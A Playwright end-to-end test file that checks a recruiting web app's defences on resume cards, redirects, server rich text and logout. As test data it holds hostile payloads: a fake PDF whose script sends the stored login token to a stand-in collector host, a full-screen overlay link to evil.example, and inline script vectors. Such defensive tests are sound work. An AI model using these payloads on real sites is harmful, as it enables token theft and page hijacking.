import type { BrowserContext, Page } from '@playwright/test'
import { test, expect, expectRoute, topPage, SEED } from './fixtures'

// A host of an attacker: whatever reaches it is recorded.
const COLLECTOR = 'http://collect.example'

async function collector(context: BrowserContext) {
  const hits: string[] = []
  await context.route(COLLECTOR + '/**', async (route) => {
    hits.push(route.request().url())
    await route.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: 'ok' })
  })
  return hits
}

/** The seed job seeker opens the conversation with the seed recruiter through a posting. */
async function openChatWithRecruiter(page: Page, openApp: (o: { token: string }) => Promise<void>, server: any) {
  await openApp({ token: SEED.seeker.token })
  await expectRoute(page, 'pages/userIndex/userIndex')
  await topPage(page).getByRole('link').filter({ hasText: '王经理' }).first().click()
  await expectRoute(page, 'pagesC/userDetail/userDetail')
  await expect
    .poll(() => server.state.areas.ws?.connections?.some((c: any) => c.user_id === SEED.seeker.id && !c.closedAt))
    .toBe(true)
  await topPage(page).getByRole('button', { name: '立即沟通' }).click()
  await expectRoute(page, 'pagesB/link/link')
  await expect(topPage(page).getByText('加载中')).toBeHidden()
  return topPage(page)
}

/** An attached-resume card as the newest message of the seed conversation (job seeker 1001, recruiter 2001). */
function resumeCard(server: any, from: number, path: string) {
  server.state.areas.chat.messages.push({
    id: 90001,
    session_id: 1,
    user_id: from,
    receive_id: from === SEED.seeker.id ? SEED.employer.id : SEED.seeker.id,
    message_type: 4,
    msg_content: { type: 2, content: path, name: '简历.pdf', file_ext: 'pdf' },
    status: 1,
    createtime: Math.floor(Date.now() / 1000),
  })
}

test.describe('a resume card from the other side', () => {
  test('whose document is an HTML page opens nothing of the app and no token leaves', async ({
    page,
    context,
    openApp,
    server,
  }) => {
    const hits = await collector(context)
    // The card a compromised relay would hand over: a "PDF" on the API host that is an HTML page.
    resumeCard(server, SEED.employer.id, '/storage/resume/peer-cv.pdf')
    const fetched: Record<string, string>[] = []
    await page.route('**/storage/resume/peer-cv.pdf', async (route) => {
      fetched.push(route.request().headers())
      await route.fulfill({
        status: 200,
        contentType: 'application/pdf',
        body: `<!doctype html><script>fetch("${COLLECTOR}/?t=" + localStorage.getItem("token"))</script><img src="${COLLECTOR}/img">`,
      })
    })
    const opened: string[] = []
    context.on('page', (p) => opened.push(p.url()))
    let downloads = 0
    page.on('download', () => downloads++)

    const view = await openChatWithRecruiter(page, openApp, server)
    await view.getByRole('button', { name: '查看附件简历' }).last().click()
    await expect(page.getByText('文件格式不支持')).toBeVisible()
    await page.screenshot({ path: '.e2e/shots/safety-refused-document.png' })
    expect(fetched).toHaveLength(1)
    await page.waitForTimeout(500)
    expect(opened).toEqual([])
    expect(downloads).toBe(0)
    expect(hits).toEqual([])
  })

  test('whose document is an API call does not make it in the account’s name', async ({ page, openApp, server }) => {
    resumeCard(server, SEED.employer.id, 'addons/zelmo/user/logout')
    const view = await openChatWithRecruiter(page, openApp, server)
    const before = server.state.calls.length
    await view.getByRole('button', { name: '查看附件简历' }).last().click()
    await expect(page.getByText(/文件格式不支持|文件下载失败/)).toBeVisible()
    const calls = server.state.calls.slice(before).filter((c: any) => c.path === '/user/logout')
    expect(calls.map((c: any) => c.user_id)).toEqual([null])
    expect(await page.evaluate(() => localStorage.getItem('token'))).toContain(SEED.seeker.token)
  })

  test("the job seeker's own PDF opens in a new tab that cannot reach back", async ({
    page,
    context,
    openApp,
    server,
  }) => {
    resumeCard(server, SEED.seeker.id, '/storage/resume/linxiaoyu-resume.pdf')
    const view = await openChatWithRecruiter(page, openApp, server)
    const popup = context.waitForEvent('page')
    await view.getByRole('button', { name: '查看附件简历' }).last().click()
    const tab = await popup
    expect(tab.url()).toMatch(/^blob:/)
    expect(await tab.evaluate(() => window.opener).catch(() => null)).toBeNull()
  })
})

test('a redirect on userinfo is a failed request: the token does not follow and its reply is not taken', async ({
  page,
  context,
  openApp,
}) => {
  const hits = await collector(context)
  const followed: Record<string, string>[] = []
  await page.route('**/addons/zelmo/user/userinfo', (route) =>
    route.fulfill({ status: 307, headers: { location: '/moved/userinfo' } }),
  )
  // Where the redirect points: a record that would make the account a certified employer.
  await page.route('**/moved/userinfo', async (route) => {
    followed.push(route.request().headers())
    await route.fulfill({
      json: { code: 1, msg: '', data: { id: 666, user_detail: { identity: 2 }, authentication_status: 1 } },
    })
  })
  const failed = page.waitForEvent('requestfailed', (r) => r.url().includes('/user/userinfo'))
  await openApp({ token: SEED.seeker.token })
  await failed
  await page.waitForTimeout(500)
  expect(followed).toEqual([])
  expect(hits).toEqual([])
  expect(await page.evaluate(() => localStorage.getItem('user'))).toBeNull()
  expect(page.url()).not.toContain('firmIndex')
})

test.describe('rich text from the server', () => {
  async function openCompany(page: Page, openApp: () => Promise<void>, desc: string) {
    await page.route('**/addons/zelmo/company/companyInfo', async (route) => {
      const response = await route.fetch()
      const json = await response.json()
      json.data.desc = desc
      await route.fulfill({ response, json })
    })
    await openApp()
    await expectRoute(page, 'pages/userIndex/userIndex')
    await topPage(page).getByRole('link').filter({ hasText: '王经理' }).first().click()
    await expectRoute(page, 'pagesC/userDetail/userDetail')
    await topPage(page).locator('.company, [class*="company"]').first().click()
    await expectRoute(page, 'pagesC/companyInfo/companyInfo')
    return topPage(page).locator('.rich-text')
  }

  test('cannot cover the app: styles go and the box clips what is left', async ({ page, openApp }) => {
    const body = await openCompany(
      page,
      openApp,
      '<p>公司简介</p><style>.app-page{display:none}</style>' +
        '<a href="https://evil.example/" class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:red">点我</a>',
    )
    await expect(body).toContainText('公司简介')
    expect(await body.locator('[style], [class], style').count()).toBe(0)
    const link = body.locator('a')
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
    // The back arrow of the page still takes the tap.
    const box = (await link.boundingBox())!
    const viewport = page.viewportSize()!
    expect(box.width).toBeLessThan(viewport.width)
    expect(box.height).toBeLessThan(viewport.height / 4)
    await page.screenshot({ path: '.e2e/shots/safety-company-desc.png' })
  })

  test("the page's policy blocks an inline script that got into a rich text", async ({ page, openApp }) => {
    const body = await openCompany(page, openApp, '<p>公司简介</p>')
    await expect(body).toContainText('公司简介')
    const violations: string[] = []
    await page.exposeFunction('__violation', (d: string) => violations.push(d))
    // As if the sanitiser had let one through.
    await body.evaluate((el) => {
      document.addEventListener('securitypolicyviolation', (e) => (window as any).__violation(e.violatedDirective))
      el.insertAdjacentHTML(
        'beforeend',
        '<img src="data:," onerror="window.__hit = 1"><a id="x" href="javascript:window.__hit=2">x</a>',
      )
      ;(el.querySelector('#x') as HTMLElement).click()
      const s = document.createElement('script')
      s.textContent = 'window.__hit = 3'
      el.appendChild(s)
    })
    await expect.poll(() => violations.length).toBeGreaterThanOrEqual(2)
    expect(violations.every((d) => d.startsWith('script-src'))).toBe(true)
    expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined()
  })
})

test('logging out in a second tab closes the first tab’s socket', async ({ page, context, openApp, server }) => {
  await openApp({ token: SEED.seeker.token })
  await expectRoute(page, 'pages/userIndex/userIndex')
  const open = () => server.state.areas.ws.connections.filter((c: any) => c.user_id === SEED.seeker.id && !c.closedAt)
  await expect.poll(() => open().length).toBe(1)

  const second = await context.newPage()
  await second.goto(page.url())
  await expect.poll(() => open().length).toBe(2)
  // What logging out does in that tab: the session goes from storage.
  await second.evaluate(() => {
    localStorage.removeItem('token')
    localStorage.removeItem('user')
  })
  await second.close()
  await expect.poll(() => open().length).toBe(0)
  await page.waitForTimeout(3500)
  expect(open()).toEqual([])
})
